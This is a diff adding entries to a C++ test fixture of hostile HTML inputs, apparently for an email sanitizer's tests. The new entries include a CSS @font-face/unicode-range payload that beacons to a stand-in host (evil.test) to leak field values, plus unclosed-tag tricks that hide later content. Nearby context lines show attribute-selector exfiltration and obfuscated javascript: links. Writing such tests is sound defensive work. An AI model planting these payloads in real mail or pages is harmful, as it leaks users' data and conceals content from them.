@@ -112,6 +112,9 @@ const std::vector<std::string> kHostile = {
     "<img src=\"cid:logo1@example.com\" width=20 height=20>",
     "<style>@media all{input[value^=Q]~*{background:url(http://evil.test/blocked/media-Q)}}</style><p>x</p>",
     "<style>input[value^=Q]+input+div{background:url(http://evil.test/blocked/sib-Q)}</style>",
+    "<style>@font-face{font-family:k;src:url(http://evil.test/blocked/font-Q);unicode-range:U+51}"
+    "td::after{content:attr(background);font-family:k}</style>"
+    "<table><tr><td background=\"cid:logo1@example.com\">x</td></tr></table>",
     // what a mail leaves open swallows the page after it
     "<p>hi<textarea>",
     "<p>hi<title>",
@@ -135,6 +138,15 @@ const std::vector<std::string> kHostile = {
     "<table style=\"display:none\"><tr><td>everything after this",
     "<table><caption hidden>everything after this",
     "<table><tr><td><a href=\"http://evil.test/cell\">everything after this",
+    "<b hidden><table><tr><td></b>everything after this",
+    "<marquee style=\"display:none\">everything after this",
+    "<b hidden><marquee></b>everything after this",
+    "<div hidden><div>everything after this",
+    "<blockquote style=\"display:none\"><div>everything after this",
+    "<p>hi<img alt=\"everything after this",
+    "<p>hi<!--everything after this",
+    "<p>hi<body hidden>",
+    "<p>hi<html style=\"display:none\">",
     // script schemes as a browser reads the value
     "<a href=\"javascript&#58alert(14)\">x</a>",
     "<a href=\"&#x01;javascript:alert(14)\">x</a>",
